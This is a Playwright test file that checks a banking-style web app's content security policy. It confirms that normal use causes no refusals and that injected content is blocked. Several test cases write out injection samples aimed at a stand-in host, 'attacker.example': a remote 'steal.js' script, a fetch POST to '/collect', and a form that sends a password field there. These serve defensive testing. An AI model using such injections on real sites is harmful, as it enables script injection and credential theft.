// The app runs under its content security policy: the terms page, the public
// home and a sign-in to the accounts cause no refusal, in English and Arabic;
// what an attacker would inject into the running page is refused.
import { expect, type Page } from '@playwright/test';
import { test } from './accessibility';
import { Accounts } from './pages/accounts';
import { contentPolicy } from './pages/app';
import { openApp, openHome, passSplash, PublicHome, Terms } from './pages/publicHome';
import { SignIn } from './pages/signIn';
import { RAMI, type Lang } from './support';

/**
 * Plain strings taken from the browser's event, because page.evaluate can hand back only data that
 * can be serialised, not the event itself.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/** Records every refusal of the policy from the first script on. */
async function recordViolations(page: Page): Promise<void> {
  // An init script runs in each new document before the page's own scripts, so this must be called
  // before the page is opened; a call afterwards would miss the refusals of the first load. Each
  // new document also starts with an empty list.
  await page.addInitScript(() => {
    const list: Array<{ directive: string; blocked: string }> = [];
    // The window and the listener share one array, so refusals pushed later are seen by a later
    // read.
    (window as unknown as { __violations: typeof list }).__violations = list;
    document.addEventListener('securitypolicyviolation', (event) => {
      // effectiveDirective names the precise kind of load: a script element is reported as
      // script-src-elem even where the policy is written with script-src.
      list.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
}

/**
 * Returns a copy of the main frame's list as it stands at the moment of the call; a caller that
 * expects a late refusal has to ask again.
 */
function violations(page: Page): Promise<Violation[]> {
  return page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

/**
 * Reads the flag that the injected scripts below try to set; undefined means that none of them
 * ran.
 */
function injected(page: Page): Promise<unknown> {
  return page.evaluate(() => (window as unknown as { __injected?: unknown }).__injected);
}

for (const lang of ['en', 'ar'] as const satisfies readonly Lang[]) {
  test(`${lang}: the terms, the home and a sign-in to the accounts run without a refusal`, async ({ page }) => {
    await recordViolations(page);
    await openApp(page, { lang });
    const policy = await contentPolicy(page);
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain("base-uri 'none'");

    await passSplash(page);
    const terms = new Terms(page, lang);
    await expect(terms.frame).toBeVisible();
    await expect(terms.body).not.toBeEmpty();
    await terms.agree.click();
    const home = new PublicHome(page, lang);
    await home.expectTiles();

    await home.tile('myAccounts').click();
    await new SignIn(page, lang).signIn(RAMI.cif, RAMI.password);
    await expect(new Accounts(page, lang).cards).toHaveCount(3);

    expect(await violations(page)).toEqual([]);
  });
}

test.describe('what is injected into the running app is refused', () => {
  const cases: Array<{ name: string; directive: string; inject: () => unknown }> = [
    {
      name: 'an inline script',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.__injected = "inline";';
        document.head.append(script);
      },
    },
    {
      name: 'a script from another host',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.src = 'https://attacker.example/steal.js';
        document.head.append(script);
      },
    },
    {
      name: 'an event-handler attribute',
      directive: 'script-src-attr',
      inject: () => {
        const holder = document.createElement('div');
        holder.innerHTML = '<img src="data:," onload="window.__injected = \'attribute\'">';
        document.body.append(holder);
      },
    },
    {
      name: 'eval',
      directive: 'script-src',
      // Run from the page's own event loop: the test driver's own evaluation is exempt.
      inject: () => {
        setTimeout(() => {
          try {
            (0, eval)('window.__injected = "eval"');
          } catch {
            // refused
          }
        }, 0);
      },
    },
    {
      name: 'a function built from text',
      directive: 'script-src',
      inject: () => {
        setTimeout(() => {
          try {
            new Function('window.__injected = "function"')();
          } catch {
            // refused
          }
        }, 0);
      },
    },
    {
      name: 'a plugin object',
      directive: 'object-src',
      inject: () => {
        const object = document.createElement('object');
        object.data = '/plugin.swf';
        document.body.append(object);
      },
    },
    {
      name: 'a base address',
      directive: 'base-uri',
      inject: () => {
        const base = document.createElement('base');
        base.href = 'https://attacker.example/';
        document.head.append(base);
      },
    },
    {
      name: 'a request to another host',
      directive: 'connect-src',
      inject: () => {
        void fetch('https://attacker.example/collect', { method: 'POST', body: 'x' }).catch(() => undefined);
      },
    },
    {
      name: 'a frame of another host',
      directive: 'frame-src',
      inject: () => {
        const frame = document.createElement('iframe');
        frame.src = 'https://attacker.example/';
        document.body.append(frame);
      },
    },
    {
      name: 'a form sent to another host',
      directive: 'form-action',
      inject: () => {
        // Into a frame of the page: the driver would wait for a refused navigation of the page itself.
        const sink = document.createElement('iframe');
        sink.name = 'sink';
        document.body.append(sink);
        const form = document.createElement('form');
        form.method = 'post';
        form.action = 'https://attacker.example/collect';
        form.target = 'sink';
        const field = document.createElement('input');
        field.name = 'password';
        field.value = 'x';
        form.append(field);
        document.body.append(form);
        form.submit();
      },
    },
    {
      name: 'an inline style element',
      directive: 'style-src-elem',
      inject: () => {
        const style = document.createElement('style');
        style.textContent = 'body { display: none }';
        document.head.append(style);
      },
    },
  ];

  for (const { name, directive, inject } of cases) {
    test(name, async ({ page }) => {
      await recordViolations(page);
      const home = await openHome(page, { lang: 'en' });
      await page.evaluate(inject);
      await expect.poll(async () => (await violations(page)).map((v) => v.directive)).toContain(directive);
      expect(await injected(page)).toBeUndefined();
      await home.expectTiles();
    });
  }
});
